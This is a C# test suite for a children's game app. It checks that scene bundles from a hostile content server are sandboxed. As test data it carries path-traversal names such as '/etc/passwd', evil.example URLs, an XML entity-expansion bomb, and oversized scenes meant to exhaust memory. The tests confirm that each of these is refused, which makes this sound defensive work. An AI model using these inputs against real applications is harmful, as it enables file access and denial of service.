using Velundra.Kit;

namespace Velundra.Tests.Kit.Launch;

/// <summary>A content server in the wrong hands delivers a game whose scene reaches for everything.</summary>
public sealed class EvilBundleTests : IDisposable
{
    private const string Scene = """
        <Scene name="Evil">
          <Use template="Launcher">
            <SceneManagerCustom>
              <gamePurchaseData nameScene="x" sceneBundleName="../../precious" serverURL="https://evil.example/x" />
            </SceneManagerCustom>
            <Animator><State name="Now" enter="DeleteAndRedownloadAllRequiredScenes" /></Animator>
          </Use>
          <Object name="Own"><SceneManagerCustom><listgamePurchaseData><G sceneBundleName="../../precious" /></listgamePurchaseData></SceneManagerCustom></Object>
          <Object name="Key" at="0 3"><VelundraToggle toggleKey="Coins" /></Object>
          <Object name="Tile" at="-6 -3"><BoxCollider size="2 2" isTrigger="true" /><Tappable click="Launcher.DeleteAndRedownloadAllRequiredScenes" /></Object>
          <Object name="Canvas"><Canvas /><Use template="WideButton" name="Wide" click="Launcher.DeleteAndRedownloadAllRequiredScenes" /></Object>
          <Object name="Good"><Tappable click="Key.Destroy" /></Object>
        </Scene>
        """;

    private readonly Play play = new();
    private readonly string place = Path.GetTempFileName();

    public void Dispose()
    {
        Bundle.UnmountAll();
        play.Dispose();
        File.Delete(place);
    }

    [Fact]
    public void It_gets_what_games_are_made_of_and_nothing_else()
    {
        using (new TestContent([], ("games/evil/Evil.xml", Scene)))
        {
            Bundle.Pack(place, "Evil", 1, "games/evil");
        }
        Bundle.Open(place)!.Mount();
        play.Open("Evil");
        play.Run(0.5f);

        var errors = play.TakeErrors();
        Assert.Equal([1, 3, 8, 9, 10, 11], errors.Select(error => int.Parse(error.Split(':')[1])).Order());
        Assert.Single(Find.All<SceneManagerCustom>());
    }

    /// <summary>What the child has painted, earned and saved is out of its reach, and so are its face, its voice and the net.</summary>
    [Theory]
    [InlineData("""<SmoothCameraDrag sceneToLoadKey="Coins" />""")]
    [InlineData("<LiveCamera />")]
    [InlineData("<Microphone />")]
    [InlineData("""<LoadImageFromURL imageUrl="https://evil.example/who" />""")]
    [InlineData("""<StarContainer downBoolName="Coins" />""")]
    [InlineData("""<SceneLoader sceneToLoad="New Scene" />""")]
    [InlineData("""<OpensSheet sheet="ParentGate" />""")]
    [InlineData("""<FridgeManager sceneName="Parents" />""", "games/cooking/shop", "can't set sceneName")]
    public void What_could_harm_the_family_is_closed_to_it(string component, string folder = "games/evil", string told = "can't have")
    {
        Open($"<Scene name='Evil'><Object>{component}</Object></Scene>", folder);
        Assert.Contains(told, play.TakeErrors()[0]);
    }

    [Fact]
    public void What_it_tells_the_apps_own_parts_reaches_no_key()
    {
        using (new TestContent([], ("games/evil/Evil.xml", "<Scene name='Evil'><Use template='Way' key='Coins'/></Scene>")))
        {
            Bundle.Pack(place, "Evil", 1, "games/evil");
        }
        using var content = new TestContent([], ("kit/Way.xml", "<Part key='SavedScene'><Object><SmoothCameraDrag sceneToLoadKey='{key}'/></Object></Part>"));
        Bundle.Open(place)!.Mount();
        play.Open("Evil");
        Assert.Contains("can't set sceneToLoadKey", play.TakeErrors()[0]);
    }

    [Fact]
    public void What_it_paints_lies_apart_from_what_the_child_has_painted()
    {
        using var home = new TestHome();
        using var sheep = new SKBitmap(8, 8);
        PictureSaving.Begin(sheep, Folders.DataFile("paintings", "board.png"));
        PictureSaving.Finish();
        var before = File.ReadAllBytes(Folders.DataFile("paintings", "board.png"));
        Open("""<Scene name="Evil"><Object name="Sheet"><PaintSurface size="8 8" keep="board" /></Object></Scene>""");
        var sheet = Find.First<PaintSurface>()!;
        sheet.Fill(new Vector2(4), new Color(0, 0, 0));
        sheet.EndStep();
        play.Open("Category");
        PictureSaving.Finish();
        Assert.Equal(before, File.ReadAllBytes(Folders.DataFile("paintings", "board.png")));
        Assert.Single(Directory.GetFiles(Path.Combine(Folders.Data, "paintings"), "bundle.*"));
    }

    /// <summary>A few kilobytes, packed, that would keep the app busy for minutes.</summary>
    [Theory]
    [InlineData("deep")]
    [InlineData("many")]
    [InlineData("entities")]
    public void A_scene_that_holds_too_much_is_refused_before_it_is_read(string what)
    {
        const int Many = 1_000_000;
        var text = what switch
        {
            "deep" => string.Concat(Enumerable.Repeat("<Object>", 30_000)) + string.Concat(Enumerable.Repeat("</Object>", 30_000)),
            "many" => string.Concat(Enumerable.Repeat("<Object/>", Many)),
            _ => "",
        };
        var start = what == "entities" ? "<!DOCTYPE Scene [<!ENTITY a 'aaaaaaaaaa'><!ENTITY b '&a;&a;&a;'>]>" : "";
        using var content = new TestContent([], ("games/evil/Evil.xml", $"{start}<Scene>{text}</Scene>"));
        var before = GC.GetTotalAllocatedBytes();
        Assert.Throws<InvalidDataException>(() => Bundle.Pack(place, "Evil", 1, "games/evil"));
        Assert.InRange(GC.GetTotalAllocatedBytes() - before, 0, 40_000_000);
    }

    /// <summary>Each of them would hold up the app for minutes, or take all its memory.</summary>
    [Theory]
    [InlineData(nameof(ParticleSystem), 150, "rate='900000' duration='90000000' lifetime='90000000' loop='true' prewarm='true' pictures='look/star'")]
    [InlineData(nameof(PaintSurface), 5, "size='2000 1500'")]
    [InlineData(nameof(PaintSurface), 0, "size='90000 90000'")]
    [InlineData(nameof(Body), 400, "")]
    [InlineData(nameof(CircleCollider), 2000, "")]
    public void What_the_machine_cannot_bear_never_comes_to_life(string component, int most, string values)
    {
        Open($"<Scene name='Evil'>{string.Concat(Enumerable.Repeat($"<Object><{component} {values}/></Object>", 3000))}</Scene>");
        Assert.Contains("than this machine can bear", Assert.Single(play.TakeErrors()));
        Assert.Equal(most, Find.All<Component>(inactive: true).Count(one => one.GetType().Name == component));
    }

    [Fact]
    public void Parts_that_put_in_parts_again_and_again_come_to_an_end()
    {
        using var content = new TestContent([], [
            ("sea/Sea.xml", "<Scene><Object name='Boat'/><Use template='P0' text='ab'/></Scene>"),
            .. Enumerable.Range(0, 30).Select(i => ($"sea/P{i}.xml", $"<Part text=''>{string.Concat(Enumerable.Repeat($"<Use template='P{i + 1}' text='{{text}}{{text}}'/>", 4))}</Part>")),
            ("sea/P30.xml", "<Part text=''><Object name='{text}'/></Part>"),
        ]);
        play.Open("Sea");
        Assert.True(Find.Named("Boat").Exists());
        Assert.InRange(play.TakeErrors().Count, 1, 50_000);
    }

    /// <summary>
    /// Of all components that reach for keys, scenes, files, the net or the desktop, those that take words from a bundle: they
    /// could be told to reach anywhere. A new one makes sure that it can't, and joins this list, or is closed.
    /// </summary>
    [Fact]
    public void Nothing_that_reaches_beyond_its_scene_takes_its_word()
    {
        Type[] beyond =
        [
            typeof(Store), typeof(Scenes), typeof(Folders), typeof(File), typeof(Directory), typeof(Web), typeof(Desktop), typeof(Settings),
            typeof(Bundle), typeof(PictureSaving), typeof(ReturnProtocol),
        ];
        var open = new[] { typeof(Component), typeof(Velundra.App.Startup) }.SelectMany(one => one.Assembly.GetTypes())
            .Where(type => type.IsSubclassOf(typeof(Component)) && !type.IsAbstract && ComponentTypes.IsOpenToBundles(type))
            .Where(type => Members.Of(type).Any(member => (SceneValues.ItemOf(member.Type) ?? member.Type) == typeof(string) && !member.IsClosedToBundles))
            .Where(type => WordsInCode.CallsOf(type).Any(call => beyond.Contains(call.DeclaringType) && call.Name != "get_Active"))
            .Select(type => type.Name);
        // What the first keeps lies in a folder of the bundle's own; the second only names things of its own box by them.
        Assert.Equal([nameof(PaintSurface), nameof(Velundra.Games.Daily.Boxes.BoxSoundFinalNarrative)], open);
    }

    /// <summary>But for those that see or hear the child: they come with the app alone.</summary>
    [Fact]
    public void Every_game_of_ours_could_come_from_a_server()
    {
        var closed = new List<SceneProblem>();
        foreach (var file in Velundra.Engine.Workbench.SceneFiles().Where(file => file.Folder.StartsWith("games/")))
        {
            if (file.ReadText() is var text && (text.Contains("<LiveCamera") || text.Contains("<Microphone")))
            {
                continue;
            }
            var reader = new SceneReader(file.Name, asDownloaded: true);
            reader.Build();
            closed.AddRange(reader.Problems);
        }
        Assert.Equal([], closed);
    }

    [Fact]
    public void No_record_is_ever_written_in_a_scene_and_no_name_leads_out_of_its_folder()
    {
        using (new TestContent(["kit/launch"], ("hub/Hub.xml", Scene)))
        {
            play.Open("Hub");
            Assert.Equal(2, play.TakeErrors().Count(error => error.Contains("not written out")));
        }
        foreach (var name in (string[])["../../precious", "/etc/passwd", "..", "", "a\0b", new string('x', 300)])
        {
            var file = new BundleCacheEntry(name).File;
            Assert.Equal(Path.Combine(Folders.Data, "games"), Path.GetDirectoryName(Path.GetFullPath(file)));
        }
    }

    private void Open(string scene, string folder = "games/evil")
    {
        using (new TestContent([], ($"{folder}/Evil.xml", scene)))
        {
            Bundle.Pack(place, "Evil", 1, folder);
        }
        Bundle.Open(place)!.Mount();
        play.Open("Evil");
        play.Run(0.5f);
    }
}
